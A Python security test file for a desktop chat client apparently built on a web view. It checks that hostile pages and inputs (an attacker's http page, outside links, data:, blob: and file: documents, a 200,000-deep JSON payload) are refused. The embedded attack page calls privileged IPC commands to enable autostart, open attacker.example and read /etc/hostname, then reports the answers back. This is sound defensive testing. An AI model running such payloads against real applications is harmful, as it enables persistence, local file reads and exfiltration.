"""Pages other than the chat page get nothing: a network attacker's http page for the chat host,
outside links, data: and local documents in the top frame, and hostile page input."""
import attacker
from registry import case
from session import CHAT_HOST, ORIGIN, Session, expect

# The attacker's http page for the chat host: it sends its own navigation off to the https chat
# origin (whose connection the attacker stalls) and, while it still runs, tries what the chat
# page may do, reporting each answer back over http.
ATTACK_PAGE = b"""<!doctype html><title>not the chat</title><script>
const send = (body) => fetch("/report", { method: "POST", body: JSON.stringify(body) }).catch(() => {});
const api = window.__MIREL__;
send({ kind: "loaded", api: typeof api });
location.href = "/go";
const calls = [["plugin:autostart|enable", {}], ["plugin:shell|open", { path: "https://attacker.example/x" }],
               ["plugin:image|from_path", { path: "/etc/hostname" }], ["get_versions", {}]];
let round = 0;
const attack = () => {
  if (!api) return;
  for (const [cmd, args] of calls)
    api.core.invoke(cmd, args).then((v) => send({ kind: "call", cmd, ok: true, value: v }),
                                    (e) => send({ kind: "call", cmd, ok: false, value: e }));
  if (++round < 20) setTimeout(attack, 150);
};
attack();
</script>"""


def autostart_entries(s: Session):
    folder = s.dirs["config"] / "autostart"
    return list(folder.iterdir()) if folder.is_dir() else []


@case()
def test_network_attacker(s: Session):
    proxy = attacker.start(s, ATTACK_PAGE)
    s.start()
    # A link to the chat host over plain http, as a message could hold one.
    s.navigate(f"http://{CHAT_HOST}/?via=http")
    hello = s.server.wait_report("hello", where=lambda r: "via=http" in r["href"])
    expect(hello["href"] == f"{ORIGIN}/?via=http", f"ended on {hello['href']}")
    # The attacker's page, had it loaded, was asked for through the proxy before the chat page
    # that took its place said hello; all it could send needs that page.
    expect(proxy.http_requests == [], f"plain http left the client: {proxy.http_requests}")
    admitted = [r for r in proxy.reports if r.get("kind") == "call" and r["ok"]]
    expect(not admitted, f"the attacker's page was answered: {admitted}")
    expect(not proxy.reports, f"the attacker's page ran: {proxy.reports}")
    expect(not autostart_entries(s), f"autostart entry written: {autostart_entries(s)}")
    expect(s.opened() == [], f"opened {s.opened()}")


@case()
def test_outside_link_sends_nothing(s: Session):
    s.start()
    href = s.sent_out("https://outside.example/link?a=1")
    expect(href == ORIGIN + "/", f"the view moved to {href}")
    # The client hands the address over when the load has ended; a load that went out was
    # refused at the proxy before that.
    expect(not any("outside.example" in line for line in s.proxy.refused),
           f"the web view connected to the outside host: {s.proxy.refused}")


@case()
def test_data_page_refused(s: Session):
    # WebKit on its own keeps pages from moving the top frame to a data: URL; the test build lets
    # this run through, to see what the shell does with such a page: it never loads. Had it run,
    # it would have come back to the chat origin with its answer in the address.
    s.extra_env["KORVEL_TEST_DATA_NAVIGATION"] = "1"
    s.start()
    r = s.act("data-page", "data-page")
    expect(r["href"] == ORIGIN + "/", f"the data: page ran: {r}")


@case()
def test_local_documents_refused(s: Session):
    # data: documents: see data_page_refused.
    s.start()
    for target, begins in (("URL.createObjectURL(new Blob(['<script>location.href=\"/?ran=blob\"</script>'],"
                            " { type: 'text/html' }))", "true"),
                           ("'file:///etc/hostname'", "false")):
        r = s.run_js(f"return await stayAfter({target}, {begins});")
        expect(r["ok"] and r["value"] == ORIGIN + "/", f"{target}: the view moved: {r}")
    expect(s.procs[0].poll() is None, "the client ended")


@case()
def test_deep_payload(s: Session):
    s.start()
    r = s.run_js("""
      const depth = 200000;
      const answers = [];
      const receive = window.__MIREL_INTERNALS__.receive;
      window.__MIREL_INTERNALS__.receive = (text) => { answers.push(text); receive(text); };
      window.__MIREL_INTERNALS__.send('{"id":987654,"cmd":"get_versions","payload":' +
                                      '['.repeat(depth) + ']'.repeat(depth) + '}');
      await until(() => answers.some((a) => a.includes('987654')));
      const versions = await mirel.core.invoke('get_versions');
      return { answer: JSON.parse(answers.find((a) => a.includes('987654'))), versions };
    """)
    expect(r["ok"], f"script failed: {r}")
    answer = r["value"]["answer"]
    expect(answer["ok"] is False and "nested deeper than 128" in answer["value"], f"answer {answer}")
    expect(isinstance(r["value"]["versions"], dict), f"no answer after it: {r}")
    expect(s.procs[0].poll() is None, "the client ended")
